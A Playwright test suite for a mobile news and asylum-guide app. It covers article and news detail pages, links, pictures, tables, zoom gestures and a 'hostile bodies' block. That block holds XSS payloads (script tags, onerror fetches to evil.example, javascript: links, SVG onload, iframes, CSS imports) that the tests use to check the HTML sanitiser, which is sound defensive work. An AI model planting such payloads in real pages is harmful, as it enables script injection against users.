import { BrowserContext, Page, expect, test } from '@playwright/test';

import { DetailPage } from '../pages/detail';
import { HomePage } from '../pages/home';
import { CONTENT_ORIGIN, asReturningUser, recordForeignRequests, recordPageErrors, tableText } from '../support/app';
import { shownPage } from '../support/reach';

type ServerRecord = Record<string, unknown>;

interface Lists {
  news?: ServerRecord[];
  articles?: ServerRecord[];
  articleTypes?: { name: string; tid: number }[];
  search?: ServerRecord[];
}

// A 1x1 PNG, so pictures load without the content server.
const PIXEL = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64');

/** The content server's answers for one test: the first page of each list, empty pages after it. */
async function serveContent(page: Page, lists: Lists): Promise<void> {
  const cors = { 'access-control-allow-origin': '*' };
  await page.route(`${CONTENT_ORIGIN}/**`, async (route) => {
    const url = new URL(route.request().url());
    // Only page 0 carries records. A request for page 1, or one without a page parameter, gets an
    // empty list, which ends the paging of a list that loads more as it scrolls.
    const first = url.searchParams.get('page') === '0';
    if (url.pathname.startsWith('/files/')) {
      // A picture named "missing" is not on the server.
      const missing = url.pathname.includes('/missing');
      await route.fulfill({ status: missing ? 404 : 200, contentType: 'image/png', body: missing ? '' : PIXEL, headers: cors });
      return;
    }
    let body: unknown = [];
    if (url.pathname === '/api/articles/types') {
      // The types are answered whatever page is asked for, and a list the test did not give counts
      // as empty.
      body = lists.articleTypes ?? [];
    } else if (url.pathname === '/api/news' && first) {
      body = lists.news ?? [];
    } else if (url.pathname === '/api/articles' && first) {
      body = lists.articles ?? [];
    } else if (url.pathname === '/api/search') {
      const hits = first ? (lists.search ?? []) : [];
      // The count is that of the whole list, even on later pages where the hits are empty: with
      // one record, page 1 answers no results and a count of 1.
      body = { results: hits, pager: { count: lists.search?.length ?? 0 } };
    }
    // Any other address under the content server gets an empty array with status 200, so a request
    // the test did not foresee does not fail by itself.
    await route.fulfill({ status: 200, json: body, headers: cors });
  });
}

/** Addresses opened in a new tab answer at once, with nothing from the network (the page's own routes come first). */
async function catchNewTabs(context: BrowserContext): Promise<void> {
  // The pattern takes every http or https address except those on localhost:8100, where the app
  // itself is loaded from. It is set on the context because routes set on a page do not cover the
  // tabs that page opens.
  await context.route(/^https?:\/\/(?!localhost:8100\/)/, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: 'outside' }));
}

/** The page transition has ended: only the top page is shown and it takes touches. */
async function transitionDone(page: Page): Promise<void> {
  await expect(page.locator('ion-router-outlet > .ion-page:not(.ion-page-hidden)')).toHaveCount(1);
}

/**
 * The given fields are spread last and so replace the defaults: news({ body }) changes the body
 * and keeps the title, picture and date.
 */
const news = (fields: ServerRecord): ServerRecord => ({
  title: 'Opening hours over the holidays',
  subtitle: 'Regional offices',
  image: '/files/images/holidays.jpg',
  summary: '',
  body: '<p>The offices close at noon.</p>',
  newsType: 2,
  date: '23 December 2026',
  ...fields,
});

/**
 * The body holds one relative link, one outside link, one picture and one table, and the files
 * text names two documents, the second with encoded spaces. The tests count on these numbers: two
 * documents and two fitted elements.
 */
const article: ServerRecord = {
  title: 'How to apply for asylum',
  subtitle: 'From registration to the interview',
  image: '/files/images/asylum.jpg',
  body:
    '<p>Apply in person. Read <a href="/files/docs/asylum-guide.pdf">the guide</a> or see ' +
    '<a href="https://help.example.org/asylum">the help site</a>.</p><img src="/files/images/steps.png"><table><tr><td>Step</td></tr></table>',
  files: '/files/docs/asylum-guide.pdf, /files/docs/Application%20form%20B.pdf',
  articleType: 3,
  date: '20 December 2026',
};

async function openNewsPiece(page: Page, record: ServerRecord): Promise<void> {
  await serveContent(page, { news: [record] });
  await asReturningUser(page, 'en');
  await page.goto('/latest-news');
  await shownPage(page).locator('.content-card').first().click();
  await expect(new DetailPage(page, 'news').title).toHaveText(String(record['title']));
  await transitionDone(page);
}

test.describe('article details', () => {
  test('an article with documents, opened from its list on the seeded server', async ({ page, context }) => {
    const errors = recordPageErrors(page);
    await asReturningUser(page, 'en');
    await page.goto('/guides-topics-types');
    await shownPage(page).locator('.category-card', { hasText: 'Asylum procedure' }).click();
    await shownPage(page).locator('.content-card', { hasText: 'How to apply for asylum' }).click();

    const details = new DetailPage(page, 'article');
    await expect(page).toHaveURL(/\/guides-topics-types\/guides-topics\/article-details$/);
    await expect(details.title).toHaveText('How to apply for asylum');
    await expect(details.picture).toHaveAttribute('src', `${CONTENT_ORIGIN}/files/images/asylum-office.jpg`);
    const body = details.body;
    await expect(body.locator('img')).toHaveAttribute('src', `${CONTENT_ORIGIN}/files/images/application-steps.png`);
    await expect(body.locator('img')).toHaveClass('content-fit');
    await expect.poll(() => body.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);

    // The files text: paths made absolute, names decoded.
    await expect(details.documentsHeading).toHaveText('Relevant Document');
    const documents = details.documents;
    await expect(documents).toHaveText(['asylum-guide.pdf', 'Application form B.pdf']);
    const [tab] = await Promise.all([context.waitForEvent('page'), documents.nth(1).click()]);
    await expect.poll(() => tab.url()).toBe(`${CONTENT_ORIGIN}/files/docs/Application%20form%20B.pdf`);
    await tab.close();
    await expect(page).toHaveURL(/article-details$/);

    await details.back();
    await expect(page).toHaveURL(/\/guides-topics-types\/guides-topics$/);

    // A delivered list of documents is used as it is.
    await shownPage(page).locator('.content-card', { hasText: 'Your asylum interview' }).click();
    await expect(new DetailPage(page, 'article').documents).toHaveText(['Guide for applicants']);
    const [guide] = await Promise.all([context.waitForEvent('page'), new DetailPage(page, 'article').documents.click()]);
    await expect.poll(() => guide.url()).toBe(`${CONTENT_ORIGIN}/files/docs/asylum-guide.pdf`);
    expect(errors).toEqual([]);
  });

  test('links of a body and its documents open in the system browser; the web view stays', async ({ page, context }) => {
    const errors = recordPageErrors(page);
    await catchNewTabs(context);
    await serveContent(page, { articleTypes: [{ name: 'Asylum', tid: 3 }], articles: [article] });
    await asReturningUser(page, 'en');
    await page.goto('/guides-topics-types');
    await shownPage(page).locator('.category-card', { hasText: 'Asylum' }).click();
    await shownPage(page).locator('.content-card', { hasText: 'How to apply for asylum' }).click();

    const details = new DetailPage(page, 'article');
    await expect(details.subtitle).toHaveText('From registration to the interview');
    const body = details.body;
    await expect(body.locator('a', { hasText: 'the guide' })).toHaveAttribute('href', `${CONTENT_ORIGIN}/files/docs/asylum-guide.pdf`);
    await expect(body.locator('table')).toHaveClass('content-fit');

    const [guide] = await Promise.all([context.waitForEvent('page'), body.locator('a', { hasText: 'the guide' }).click()]);
    await expect.poll(() => guide.url()).toBe(`${CONTENT_ORIGIN}/files/docs/asylum-guide.pdf`);
    const [outside] = await Promise.all([context.waitForEvent('page'), body.locator('a', { hasText: 'the help site' }).click()]);
    await expect.poll(() => outside.url()).toBe('https://help.example.org/asylum');
    await expect(page).toHaveURL(/article-details$/);
    await expect(details.title).toHaveText('How to apply for asylum');
    expect(errors).toEqual([]);
  });

  test('opening the same article twice shows the same page, without a second rewrite', async ({ page }) => {
    await serveContent(page, { articleTypes: [{ name: 'Asylum', tid: 3 }], articles: [article] });
    await asReturningUser(page, 'en');
    await page.goto('/guides-topics-types');
    await shownPage(page).locator('.category-card').click();
    const shown: string[] = [];
    for (let i = 0; i < 2; i++) {
      await shownPage(page).locator('.content-card').click();
      const details = new DetailPage(page, 'article');
      await expect(details.documents).toHaveCount(2);
      shown.push(await details.body.innerHTML());
      await details.back();
      await expect(page.locator('app-article-details')).toHaveCount(0);
    }
    expect(shown[1]).toBe(shown[0]);
    expect(shown[0]).not.toContain(`${CONTENT_ORIGIN}${CONTENT_ORIGIN}`);
    expect(shown[0].match(/content-fit/g)).toHaveLength(2);
  });
});

test.describe('news details', () => {
  test('a picture that cannot be loaded goes once its failure is known, leaving no empty frame', async ({ page }) => {
    await openNewsPiece(page, news({ image: '/files/images/missing.jpg' }));
    const picture = new DetailPage(page, 'news').picture;
    await expect(picture).toHaveAttribute('src', `${CONTENT_ORIGIN}/files/images/missing.jpg`);
    await expect(picture).toHaveClass(/detail-picture-failed/);
    await expect(picture).toBeHidden();
    await expect(new DetailPage(page, 'news').subtitle).toHaveText('Regional offices');
  });

  test('a news piece opened from the search on the seeded server, in Greek', async ({ page }) => {
    await asReturningUser(page, 'el');
    await page.goto('/home');
    await new HomePage(page).search('διερμηνείς');
    const hit = shownPage(page).locator('.content-card').first();
    const title = (await hit.locator('.card-title').innerText()).trim();
    await hit.click();

    const details = new DetailPage(page, 'news');
    await expect(page).toHaveURL(/\/latest-news\/news-details$/);
    await expect(details.title).toHaveText(title);
    await expect(details.picture).toHaveAttribute('src', new RegExp(`^${CONTENT_ORIGIN}/files/images/`));
    await expect(details.body).not.toBeEmpty();
    await expect(details.documentsSection).toHaveCount(0);
  });

  test('a news hit that carries files opens without documents', async ({ page }) => {
    await serveContent(page, {
      search: [
        {
          title: 'New office in the north',
          newsSubtitle: 'Opens in January',
          newsImage: '/files/images/office.jpg',
          newsType: 1,
          articleType: '',
          body: '<p>The office opens on <strong>7 January</strong>.</p>',
          files: '/files/docs/ignored.pdf',
          date: '1 December 2026',
        },
      ],
    });
    await asReturningUser(page, 'en');
    await page.goto('/home');
    await new HomePage(page).search('office');
    await shownPage(page).locator('.content-card', { hasText: 'New office in the north' }).click();

    const details = new DetailPage(page, 'news');
    await expect(page).toHaveURL(/\/latest-news\/news-details$/);
    await expect(details.subtitle).toHaveText('Opens in January');
    await expect(details.picture).toHaveAttribute('src', `${CONTENT_ORIGIN}/files/images/office.jpg`);
    await expect(details.body.locator('strong')).toHaveText('7 January');
    await expect(details.documentsSection).toHaveCount(0);
  });

  test('a table wider than the phone scrolls on its own and can be reached by keyboard; a narrow one is left alone', async ({ page }) => {
    const wide = `<table><tr>${'<td>Opening&nbsp;hours&nbsp;of&nbsp;the&nbsp;office</td>'.repeat(6)}</tr></table>`;
    await openNewsPiece(page, news({ body: `<table><tr><td>narrow</td></tr></table>${wide}` }));
    const tables = new DetailPage(page, 'news').body.locator('table');
    await expect(tables.nth(1)).toHaveAttribute('tabindex', '0');
    await expect(tables.nth(0)).not.toHaveAttribute('tabindex');
    expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(page.viewportSize()?.width ?? 0);
    await tables.nth(1).focus();
    await page.keyboard.press('ArrowRight');
    await expect.poll(() => tables.nth(1).evaluate((t) => t.scrollLeft)).toBeGreaterThan(0);
  });

  test('reached without a record, it is titled as not available, says so and leads home', async ({ page }) => {
    const errors = recordPageErrors(page);
    await asReturningUser(page, 'el');
    await page.goto('/latest-news/news-details');
    const details = new DetailPage(page, 'news');
    await expect(details.title).toHaveText('Μη διαθέσιμο');
    await expect(details.root.locator('.detail-missing-text')).toHaveText(
      'Η σελίδα δεν είναι διαθέσιμη. Ξεκινήστε ξανά από την αρχική σελίδα.',
    );
    await expect(details.body).toHaveCount(0);
    await details.root.getByRole('button', { name: tableText('el', 'HOME'), exact: true }).click();
    await expect(page).toHaveURL(/\/home$/);
    await expect(page.locator('app-home .home-cards')).toBeVisible();
    expect(errors).toEqual([]);
  });

  test('a reload keeps the record the browser remembers for the page', async ({ page }) => {
    await openNewsPiece(page, news({}));
    await page.reload();
    await expect(new DetailPage(page, 'news').title).toHaveText('Opening hours over the holidays');
    await expect(new DetailPage(page, 'news').body).toHaveText('The offices close at noon.');
  });
});

test.describe('zoom view', () => {
  /** The scale the zoom view draws its content at. */
  const scaleOf = (page: Page) =>
    page.locator('app-news-details .pz-content').evaluate((e) => new DOMMatrixReadOnly(getComputedStyle(e).transform).a);

  test('a double tap zooms to 2 around the finger, a second one returns to 1; links still open', async ({ page, context }) => {
    await catchNewTabs(context);
    // Long enough that the enlarged text can stay under the finger without hitting the end.
    const filler = '<p>More of the news, to fill the page.</p>'.repeat(30);
    await openNewsPiece(page, news({ body: `<p>First paragraph of the news.</p><p><a href="https://help.example.org/x">help</a></p>${filler}` }));
    const paragraph = new DetailPage(page, 'news').body.locator('p').first();
    const box = await paragraph.boundingBox();
    if (!box) {
      throw new Error('paragraph not laid out');
    }
    const x = box.x + box.width / 2;
    const y = box.y + box.height / 2;

    await page.touchscreen.tap(x, y);
    await page.touchscreen.tap(x, y);
    await expect.poll(() => scaleOf(page)).toBe(2);
    // The text under the finger stays under it.
    const zoomed = await paragraph.boundingBox();
    expect(Math.abs((zoomed?.x ?? 0) + (zoomed?.width ?? 0) / 2 - x)).toBeLessThan(4);
    expect(Math.abs((zoomed?.y ?? 0) + (zoomed?.height ?? 0) / 2 - y)).toBeLessThan(4);

    await page.touchscreen.tap(x, y);
    await page.touchscreen.tap(x, y);
    await expect.poll(() => scaleOf(page)).toBe(1);

    const [tab] = await Promise.all([context.waitForEvent('page'), new DetailPage(page, 'news').body.locator('a').tap()]);
    await expect.poll(() => tab.url()).toBe('https://help.example.org/x');
    await expect(page).toHaveURL(/news-details$/);
  });

  test('a pinch enlarges up to 3; one below 1 springs back', async ({ page }) => {
    await openNewsPiece(page, news({}));
    const cdp = await page.context().newCDPSession(page);
    const pinch = async (from: number, to: number) => {
      const steps = 8;
      const points = (gap: number) => [
        { x: 180 - gap / 2, y: 400, id: 1 },
        { x: 180 + gap / 2, y: 400, id: 2 },
      ];
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: points(from) });
      for (let i = 1; i <= steps; i++) {
        await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: points(from + ((to - from) * i) / steps) });
      }
      await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
    };
    await pinch(60, 300);
    await expect.poll(() => scaleOf(page)).toBe(3);
    await pinch(240, 20);
    await expect.poll(() => scaleOf(page)).toBe(1);
  });
});

test.describe('hostile bodies', () => {
  const bodies: [string, string][] = [
    ['script tags', '<p>Safe text one</p><script>window.__ran = 1; fetch("https://evil.example/s")</script><script src="https://evil.example/x.js"></script>'],
    ['event handlers', '<p onclick="window.__ran=1">Safe text two</p><img src="/nothing.png" onerror="window.__ran=1;fetch(\'https://evil.example/e\')">'],
    ['javascript: links', '<p><a href="javascript:window.__ran=1">Safe text three</a> <a href="JaVaScRiPt:alert(1)">again</a></p>'],
    ['SVG with script', '<svg onload="window.__ran=1"><script>window.__ran=1</script><image href="https://evil.example/i.png"/></svg><p>Safe text four</p>'],
    ['a frame', '<iframe src="https://evil.example/frame"></iframe><iframe srcdoc="<script>parent.__ran=1</script>"></iframe><p>Safe text five</p>'],
    [
      'styles, forms and refreshes that load from elsewhere',
      '<style>@import url(https://evil.example/a.css)</style><p style="background:url(https://evil.example/b.png)">Safe text six</p>' +
        '<form action="https://evil.example/f"><button>Send</button></form><meta http-equiv="refresh" content="0;url=https://evil.example/r">' +
        '<object data="https://evil.example/o"></object><link rel="stylesheet" href="https://evil.example/l.css">',
    ],
  ];

  for (const [name, body] of bodies) {
    test(`${name} run nothing, load nothing from elsewhere and leave their text`, async ({ page }) => {
      const foreign = recordForeignRequests(page);
      const errors = recordPageErrors(page);
      // Angular's own sanitiser, still on, says when it had to strip something
      // the app's allow-list let through.
      const stripped: string[] = [];
      page.on('console', (message) => {
        if (message.text().includes('sanitizing HTML stripped')) {
          stripped.push(message.text());
        }
      });
      const dialogs: string[] = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      await openNewsPiece(page, news({ body }));
      const shown = new DetailPage(page, 'news').body;
      await expect(shown).toContainText(/Safe text/);
      await expect(shown.locator('script, iframe, svg, style, form, object, meta, link, [onclick], [onerror], [style]')).toHaveCount(0);
      await expect(shown.locator('a[href^="javascript" i]')).toHaveCount(0);
      // Tapping what is left runs nothing either.
      for (const link of await shown.locator('a, p').all()) {
        await link.click();
      }
      await expect(page).toHaveURL(/news-details$/);
      expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
      expect(dialogs).toEqual([]);
      expect(stripped).toEqual([]);
      expect(errors).toEqual([]);
      expect(foreign.map((r) => r.url())).toEqual([]);
    });
  }
});
